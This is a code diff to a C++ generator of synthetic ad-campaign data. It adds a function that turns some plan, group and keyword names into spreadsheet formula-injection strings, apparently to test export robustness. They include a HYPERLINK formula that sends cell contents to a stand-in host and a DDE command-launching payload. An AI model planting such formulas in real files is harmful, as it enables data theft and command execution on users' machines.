@@ -43,6 +43,24 @@ const std::vector<std::string_view> kModifiers = {"",     "哪家好",   "多少
                                                   "口碑", "收费标准", "报名",   "加盟",   "招聘",   "培训班",  "公司",
                                                   "机构", "一对一",   "在线",   "团购",   "优惠",   "联系方式"};
 
+// Texts a spreadsheet would run: every lead character that starts a formula.
+std::string FormulaWord(const std::string& base, uint64_t h) {
+    switch (h % 6) {
+        case 0:
+            return "=HYPERLINK(\"http://x.example/?\"&A2,\"" + base + "\")";
+        case 1:
+            return "+" + base + "+1";
+        case 2:
+            return "-1+" + base;
+        case 3:
+            return "@SUM(1+1)" + base;
+        case 4:
+            return "\t=" + base;
+        default:
+            return "=cmd|' /C calc'!A0" + base;
+    }
+}
+
 // Hostile texts: quotes, separators, SQL and LIKE wildcards, emoji, long names.
 std::string HostileWord(const std::string& base, uint64_t h) {
     switch (h % 10) {
@@ -231,7 +249,7 @@ void Account::Generate() {
         const Core& pc = kCores[pr.Below(static_cast<uint32_t>(kCores.size()))];
         pl.name = std::string(kCities[1 + p % (kCities.size() - 1)]) + "-" + std::string(pc.word) + "-" +
                   kPlanKinds[p % 6] + "计划" + std::to_string(p + 1);
-        if (p % 7 == 3) pl.name = HostileWord(pl.name, ph);
+        if (p % 7 == 3) pl.name = s.formulaNames ? FormulaWord(pl.name, ph) : HostileWord(pl.name, ph);
         pl.enabled = p == 0 || !pr.Chance(0.1);
         pl.budget = pr.Chance(0.3) ? 0 : 100 + pr.Below(50) * 20;
         // Plan 1 is shown everywhere, always: tests and demos start from it.
@@ -279,7 +297,7 @@ void Account::Generate() {
             gr.name = std::string(gc.word) + "-" +
                       std::string(kModifiers[1 + grng.Below(static_cast<uint32_t>(kModifiers.size() - 1))]) + "组" +
                       std::to_string(gi + 1);
-            if (g % 11 == 5) gr.name = HostileWord(gr.name, gh);
+            if (g % 11 == 5) gr.name = s.formulaNames ? FormulaWord(gr.name, gh) : HostileWord(gr.name, gh);
             gr.enabled = gi == 0 || !grng.Chance(0.08);
             gr.price = Round2(grng.Uniform(0.5, 5.0));
             if (grng.Chance(0.3)) gr.negWords.push_back(std::string(gc.word) + "免费");
@@ -306,7 +324,8 @@ void Account::Generate() {
                 w.reserve(48);
                 w.append(kCities[ti]).append(kAdjectives[ai]).append(kCores[ci].word).append(kModifiers[mi]);
                 if (k >= combos) w += std::to_string(k / combos);
-                if (Unit(Mix64(kh ^ 0x5a5a)) < s.hostileShare) w = HostileWord(w, kh);
+                if (Unit(Mix64(kh ^ 0x5a5a)) < s.hostileShare)
+                    w = s.formulaNames ? FormulaWord(w, kh) : HostileWord(w, kh);
                 kw.word = std::move(w);
                 // The market value of a word decides its price level (see Auction).
                 double value = 0.5 + 11.5 * std::pow(Unit(HashText(kw.word, s.seed)), 2.0);
